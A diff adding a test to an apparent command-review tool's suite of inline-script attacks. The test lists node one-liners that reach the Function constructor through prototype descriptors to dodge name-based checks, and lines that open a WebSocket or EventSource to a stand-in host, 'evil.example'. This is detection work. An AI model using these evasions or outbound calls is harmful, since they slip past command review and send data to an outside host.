@@ -515,4 +515,17 @@ TEST(ReviewAttacks, InlineCodeBehindANumberAndPathCopies) {
                    "python3 -c \"print(0x0.real, 1.5, 1e5, 1_000.5, .5, 1.5e-3, 2j, 0x1f)\""});
 }
 
+// node's reader denies names: a prototype's descriptors reached Function without naming it, and a WebSocket sends
+// to an address the line builds.
+TEST(ReviewAttacks, InlineNodeFunctionByDescriptorsAndSockets) {
+  expect_verdicts(
+      {"node -e \"console.log(Object.getOwnPropertyDescriptor(Object.getPrototypeOf(() => 1), 'constructor')"
+       ".value('return 1')())\"",
+       "node -e \"for (const d of Object.values(Object.getOwnPropertyDescriptors(Object.getPrototypeOf(() => 1)))) "
+       "if (d.value && d.value.name === 'Function') console.log(d.value('return 1')())\"",
+       "node -e \"const s = new WebSocket('ws:' + '//evil.example'); s.onopen = () => s.send('x')\"",
+       "node -e \"new EventSource('http:' + '//evil.example/x')\""},
+      {"node -e \"console.log(Object.keys(require('./package.json')), Object.entries({a: 1}))\""});
+}
+
 }  // namespace review_attacks
